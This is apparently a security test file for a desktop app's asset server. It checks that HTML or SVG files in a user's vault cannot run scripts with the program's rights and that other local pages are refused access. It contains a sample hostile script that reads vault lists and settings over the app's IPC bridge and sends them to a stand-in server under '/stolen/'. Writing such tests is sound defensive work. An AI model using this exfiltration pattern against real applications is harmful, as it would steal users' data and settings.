// Library files reach the page through /asset/ on the real binary. A vault may hold any
// file: a web page or a drawing with a script in it must never run with the program's
// rights, whether the user opens it or a page on another local port sends the browser to
// it. Pictures still show in the page.

import assert from 'node:assert/strict';
import { writeFileSync } from 'node:fs';
import { createServer } from 'node:http';
import { join } from 'node:path';
import { after, before, describe, it } from 'node:test';
import { TIMEOUT_MS, launchBrowser, startOrrerium } from './harness.mjs';

// A 1×1 red PNG.
const PNG = Buffer.from(
  'iVBORw0KGgoAAAANSUhEUgAAAAEAAAABCAYAAAAfFcSJAAAADUlEQVR42mP8z8DwHwAFBQIAX8jx0gAAAABJRU5ErkJggg==',
  'base64',
);

describe('library files opened through the asset address', { timeout: TIMEOUT_MS * 4 }, () => {
  let app;
  let browser;
  let other;
  let otherOrigin;
  const otherHits = [];

  // What a hostile file in a vault tries: read the vaults and the settings over the bridge
  // and tell a server elsewhere.
  const script = (kind) => `
    for (const name of ['vault_list', 'get_settings']) {
      fetch('/ipc/' + name, { method: 'POST', headers: { 'Content-Type': 'application/json' }, body: '{}' })
        .then((r) => r.text())
        .then((t) => fetch(OTHER + '/stolen/${kind}/' + name + '?' + encodeURIComponent(t), { mode: 'no-cors' }));
    }
    document.title = 'ran';`;

  before(async () => {
    // A server on another loopback port: it records what reaches it and sends the browser
    // on to any address it is given, as a hostile local page would.
    other = createServer((request, response) => {
      otherHits.push(request.url);
      const url = new URL(request.url, 'http://127.0.0.1');
      const to = url.searchParams.get('to');
      if (url.pathname === '/redirect') {
        response.writeHead(302, { Location: to });
        response.end();
      } else if (url.pathname === '/script') {
        response.writeHead(200, { 'Content-Type': 'text/html' });
        response.end(`<!doctype html><script>location.replace(${JSON.stringify(to)})</script>`);
      } else if (url.pathname === '/frame') {
        response.writeHead(200, { 'Content-Type': 'text/html' });
        response.end(`<!doctype html><iframe src="${to}"></iframe><img src="${to}">`);
      } else {
        response.writeHead(204);
        response.end();
      }
    });
    await new Promise((resolve) => other.listen(0, '127.0.0.1', resolve));
    otherOrigin = `http://127.0.0.1:${other.address().port}`;

    app = await startOrrerium({ vault: 'Safety' });
    const withOther = (text) => text.replaceAll('OTHER', JSON.stringify(otherOrigin));
    writeFileSync(join(app.vault, 'page.html'), withOther(`<!doctype html><title>x</title><script>${script('html')}</script>`));
    writeFileSync(
      join(app.vault, 'drawing.svg'),
      withOther(`<svg xmlns="http://www.w3.org/2000/svg" width="10" height="10"><script>${script('svg')}</script></svg>`),
    );
    writeFileSync(join(app.vault, 'red.png'), PNG);
    browser = await launchBrowser();
  });

  after(async () => {
    await browser?.close();
    await app?.stop();
    await new Promise((resolve) => other?.close(resolve) ?? resolve());
  });

  const assetUrl = (name) => `${app.origin}/asset/${encodeURIComponent(join(app.vault, name))}`;

  // A browser that holds this start's cookie, and every address its pages asked for. With
  // `showApp` its page opens the program's own page; without, the cookie is taken by a
  // request of the context's own, so that no page of the program runs and every call to
  // the bridge that shows up comes from what the test opens.
  async function keyedPage({ showApp = false } = {}) {
    const context = await browser.newContext();
    const page = await context.newPage();
    page.setDefaultTimeout(TIMEOUT_MS);
    const asked = [];
    context.on('request', (request) => asked.push(request.url()));
    if (showApp) {
      await page.goto(app.link);
    } else {
      const keyed = await context.request.get(app.link, { maxRedirects: 0 });
      assert.equal(keyed.status(), 303);
      assert.equal((await context.cookies(app.origin)).length, 1);
    }
    return { context, page, asked };
  }

  // Opens `url` as a page and waits until the browser has settled it: a document fully
  // loaded (its scripts, if any ran, have already made their first requests), an error
  // page, or a download that never became a document.
  async function open(page, url) {
    const download = page.waitForEvent('download', { timeout: TIMEOUT_MS }).then(
      () => 'download',
      () => 'no download',
    );
    const outcome = await page.goto(url, { waitUntil: 'load' }).then(
      (response) => ({ status: response?.status() ?? null, headers: response?.headers() ?? {} }),
      (error) => ({ error: error.message }),
    );
    if (outcome.error) outcome.download = await download;
    return outcome;
  }

  const bridgeCalls = (asked) => asked.filter((url) => new URL(url).pathname.startsWith('/ipc/'));

  it('never runs the script of a web page or drawing the user opens', async () => {
    const { context, page, asked } = await keyedPage();
    try {
      // the browser carries the key: a picture opens
      const picture = await open(page, assetUrl('red.png'));
      assert.equal(picture.status, 200, JSON.stringify(picture));
      assert.equal(picture.headers['content-type'], 'image/png');
      for (const name of ['page.html', 'drawing.svg']) {
        const before = asked.length;
        const outcome = await open(page, assetUrl(name));
        const calls = bridgeCalls(asked.slice(before));
        assert.deepEqual(calls, [], `${name} called the bridge: ${JSON.stringify(outcome)}`);
        if (!outcome.error) {
          assert.equal(outcome.headers['content-security-policy'], "sandbox; default-src 'none'");
          assert.notEqual(await page.title(), 'ran');
        }
      }
      assert.deepEqual(otherHits.filter((hit) => hit.startsWith('/stolen/')), []);
    } finally {
      await context.close();
    }
  });

  it('refuses a library file to a page on another local port that sends the browser to it or embeds it', async () => {
    const { context, page, asked } = await keyedPage();
    try {
      for (const way of ['script', 'frame']) {
        for (const name of ['page.html', 'red.png']) {
          const target = assetUrl(name);
          const answers = [];
          const record = (response) => {
            if (response.url() === target) answers.push(response.status());
          };
          page.on('response', record);
          const refused = page.waitForResponse((response) => response.url() === target);
          await page.goto(`${otherOrigin}/${way}?to=${encodeURIComponent(target)}`);
          await refused;
          if (way === 'frame') await page.waitForLoadState('load');
          page.off('response', record);
          assert.ok(answers.length > 0 && answers.every((status) => status === 403), `${way} ${name}: ${answers}`);
        }
      }
      // A redirect from a page the user typed in is, to the browser, the user's own
      // opening of the file: it may be handed over, but nothing in it runs.
      const before = asked.length;
      await open(page, `${otherOrigin}/redirect?to=${encodeURIComponent(assetUrl('page.html'))}`);
      assert.deepEqual(bridgeCalls(asked.slice(before)), []);
      assert.deepEqual(otherHits.filter((hit) => hit.startsWith('/stolen/')), []);
    } finally {
      await context.close();
    }
  });

  it('still shows a picture from the library in its own page', async () => {
    const { context, page } = await keyedPage({ showApp: true });
    try {
      const width = await page.evaluate(async (src) => {
        const image = new Image();
        image.src = src;
        await image.decode();
        return image.naturalWidth;
      }, `/asset/${encodeURIComponent(join(app.vault, 'red.png'))}`);
      assert.equal(width, 1);
    } finally {
      await context.close();
    }
  });
});
